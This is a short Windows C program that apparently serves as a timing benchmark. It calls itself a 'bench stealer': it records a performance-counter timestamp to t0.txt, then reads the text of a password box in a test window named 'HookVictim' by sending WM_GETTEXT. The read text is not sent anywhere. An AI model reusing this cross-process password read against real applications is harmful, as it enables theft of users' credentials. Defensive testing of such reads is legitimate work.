// A stealer that notes the moment of its read: it writes the performance
// counter to t0.txt beside it, then reads the victim's password box.
#include <windows.h>
#include <stdio.h>
#include <string.h>

int WINAPI WinMain(HINSTANCE instance, HINSTANCE, LPSTR, int)
{
    CreateWindowExA(0, "STATIC", "bench stealer", WS_OVERLAPPEDWINDOW, 0, 0, 100, 100, NULL, NULL, instance, NULL);
    HWND box = GetDlgItem(FindWindowA("HookVictim", NULL), 101);
    if (!box) return 3;
    char path[MAX_PATH];
    GetModuleFileNameA(NULL, path, MAX_PATH);
    strcpy(strrchr(path, '\\') + 1, "t0.txt");
    LARGE_INTEGER t0;
    QueryPerformanceCounter(&t0);
    FILE* f = fopen(path, "wb");
    fprintf(f, "%lld", (long long)t0.QuadPart);
    fclose(f);
    char text[64];
    SendMessageA(box, WM_GETTEXT, sizeof text, (LPARAM)text);
    return 0;
}
